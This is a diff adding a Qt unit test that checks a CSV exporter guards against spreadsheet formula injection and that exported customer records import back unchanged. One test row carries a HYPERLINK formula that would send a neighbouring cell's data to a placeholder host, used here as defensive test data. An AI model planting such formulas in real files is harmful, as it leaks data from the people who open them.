@@ -46,6 +46,8 @@ private slots:
     void exportedFileIsPrivate();
     void problemRowsAreListedAndPassedOver();
     void previewReadsTheStartOfAFileOnly();
+    void exportGuardsFormulasAndImportsThemBack_data();
+    void exportGuardsFormulasAndImportsThemBack();
 
 private:
     QString writeFile(const QString& name, const QByteArray& bytes) const;
@@ -362,6 +364,37 @@ void TestImporter::previewReadsTheStartOfAFileOnly() {
     QCOMPARE(preview.rows.size(), 1);
     QVERIFY(!preview.rows.first().problem.isEmpty());
     QVERIFY2(preview.rows.first().values.at(1).size() < (4 << 20), "the preview read the whole file");
+}
+
+void TestImporter::exportGuardsFormulasAndImportsThemBack_data() {
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QByteArray>("written"); // the cell as the exported file holds it
+    QTest::newRow("a formula that calls out") << "=HYPERLINK(\"http://x/?\"&B2,\"click\")"
+                                              << QByteArray("\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"click\"\")\"");
+    QTest::newRow("a phone number with its plus") << "+49 30 1234" << QByteArray("\"'+49 30 1234\"");
+    QTest::newRow("a minus first") << "-Ann" << QByteArray("\"'-Ann\"");
+    QTest::newRow("an at sign first") << "@home" << QByteArray("\"'@home\"");
+    QTest::newRow("a tab first") << "\tAnn" << QByteArray("\"'\tAnn\"");
+    QTest::newRow("a quote before a formula") << "'=Ann" << QByteArray("\"''=Ann\"");
+    QTest::newRow("a quote before text") << "'Ann" << QByteArray("'Ann");
+}
+
+void TestImporter::exportGuardsFormulasAndImportsThemBack() {
+    QFETCH(QString, text);
+    QFETCH(QByteArray, written);
+    m_env->addCustomer(text, QStringLiteral("Lee"), text, QStringLiteral("ann@x.example"));
+    const QStringList before = customers();
+    const QString path = m_env->scratchFolder() + QStringLiteral("/export.csv");
+    QCOMPARE(exportAll(m_env->connectionSettings(), ExportKind::Customers, ExportFormat::Csv, path), qint64(1));
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::ReadOnly));
+    const QList<QByteArray> lines = file.readAll().split('\n');
+    QVERIFY2(lines.value(1).startsWith(QByteArray(written + ",Lee," + written + ',')), lines.value(1).constData());
+    m_env->execute(Statement("DELETE FROM ContactInfo"));
+
+    const ImportOutcome outcome = importFile(path);
+    QCOMPARE(outcome.added, qint64(1));
+    QCOMPARE(customers(), before);
 }
 
 QTEST_GUILESS_MAIN(TestImporter)
